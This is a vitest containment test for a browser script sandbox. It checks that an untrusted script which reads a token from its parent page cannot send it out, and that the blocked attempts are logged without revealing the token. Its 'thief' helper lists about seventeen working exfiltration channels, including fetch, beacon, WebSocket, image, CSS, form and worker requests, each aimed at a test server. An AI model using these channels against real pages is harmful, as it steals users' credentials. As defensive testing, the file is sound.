// Containment: a script that reads a token from its parent page and tries every way out gets nothing out.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { hostCalls, load, openBackground, startSuite, type BackgroundSuite } from './background-page';
import { startOutsideServer, type OutsideServer } from './harness';
import type { TestWindow, ScriptWindow } from './test-window';

const TOKEN = 'SECRET-token-7f3a';

let suite: BackgroundSuite;
let outside: OutsideServer;

beforeAll(async () => {
  suite = await startSuite();
  // The "outside server": another origin on loopback that records whatever reaches it.
  outside = await startOutsideServer();
});
afterAll(async () => {
  await suite?.close();
  await outside?.close();
});

/** Every way a script page could carry the token off the device. */
function thief(out: string): string {
  return `
    const token = parent.localStorage.getItem('qx-token') + '|' + parent.document.querySelector('meta[name=qx-token]').content;
    parent.readByThief = token;
    const q = '?t=' + encodeURIComponent(token);
    const tries = [
      () => fetch('${out}/fetch' + q, { method: 'POST', body: token, mode: 'no-cors' }),
      () => parent.fetch('${out}/parent-fetch' + q),
      () => { const x = new XMLHttpRequest(); x.open('POST', '${out}/xhr' + q); x.send(token); },
      () => new WebSocket('${out.replace('http', 'ws')}/ws' + q),
      () => navigator.sendBeacon('${out}/beacon' + q, token),
      () => new EventSource('${out}/sse' + q),
      () => { new Image().src = '${out}/img' + q; },
      () => { parent.document.body.insertAdjacentHTML('beforeend', '<img src="${out}/parent-img' + q + '">'); },
      () => new Audio('${out}/audio' + q).play(),
      () => { const s = document.createElement('script'); s.src = '${out}/script' + q; document.head.appendChild(s); },
      () => import('${out}/import' + q + '&.js'),
      () => { const l = parent.document.createElement('link'); l.rel = 'stylesheet'; l.href = '${out}/css' + q; parent.document.head.appendChild(l); },
      () => { parent.document.body.insertAdjacentHTML('beforeend', '<div style="width:5px;height:5px;background:url(${out}/bg' + q + ')"></div>'); },
      () => { const l = document.createElement('link'); l.rel = 'prefetch'; l.href = '${out}/prefetch' + q; document.head.appendChild(l); },
      () => { const f = parent.document.createElement('iframe'); f.src = '${out}/frame' + q; parent.document.body.appendChild(f); },
      () => { const f = document.createElement('form'); f.method = 'POST'; f.action = '${out}/form' + q; document.body.appendChild(f); f.submit(); },
      () => { const w = new Worker(URL.createObjectURL(new Blob(["fetch('${out}/worker" + q + "')"], { type: 'text/javascript' }))); },
    ];
    for (const t of tries) { try { Promise.resolve(t()).catch(() => {}); } catch (e) {} }
  `;
}

describe('containment', () => {
  it('a script that reads a token from its parent and posts it out reaches no outside server, and the attempt shows up', async () => {
    const bg = await openBackground(suite);
    await bg.page.evaluate((token) => {
      localStorage.setItem('qx-token', token);
      document.head.insertAdjacentHTML('beforeend', `<meta name="qx-token" content="${token}">`);
    }, TOKEN);
    const results = await load(bg.page, [
      { id: 'thief', name: '小偷', code: thief(outside.url) },
      { id: 'good', code: `window.alive = () => TavernHelper.getScriptId() + ':' + typeof $;` },
    ]);
    expect(results).toEqual([
      { id: 'thief', ok: true },
      { id: 'good', ok: true },
    ]);
    await bg.page.waitForTimeout(1500);
    // The script could read the token (same origin), but nothing reached the outside.
    expect(await bg.page.evaluate(() => (window as unknown as TestWindow).readByThief)).toContain(TOKEN);
    expect(outside.hits).toEqual([]);
    // Its own form post tried to navigate its page away; the hub stops serving a page it can no longer reach.
    await bg.page.evaluate(() => (window as unknown as TestWindow).__qxApplyContext([], {}));
    expect(await bg.page.evaluate(() => (window as unknown as TestWindow).__qxHub.children.map((c) => c.info.scriptId))).toEqual(['good']);

    const diagnostics = (await hostCalls(bg.page, true)).filter((c) => c.api === 'compat').map((c) => c.args);
    const fromThief = diagnostics.filter((d) => d.__source?.scriptId === 'thief').map((d) => d.api);
    expect(fromThief).toEqual(expect.arrayContaining(['network:connect-src', 'network:img-src', 'network:script-src-elem']));
    expect(diagnostics.every((d) => d.status === 'UNSUPPORTED' && String(d.detail).includes(outside.url.replace('http://', '')))).toBe(true);
    // What was blocked is named by its origin only: the token never reaches the diagnostics or the console.
    expect(JSON.stringify(diagnostics)).not.toContain(TOKEN);
    expect(bg.logs.some((l) => l.startsWith('warning:[小偷] 霁屿已拦截脚本直接联网'))).toBe(true);
    expect(bg.logs.filter((l) => l.includes('[小偷]') || l.includes('[qxhub]')).join('\n')).not.toContain(TOKEN);

    expect(await bg.page.evaluate(() => ((document.querySelector('iframe[data-qx-script-id="good"]') as HTMLIFrameElement).contentWindow as unknown as ScriptWindow).alive())).toBe('good:function');
    await bg.close();
  });
});
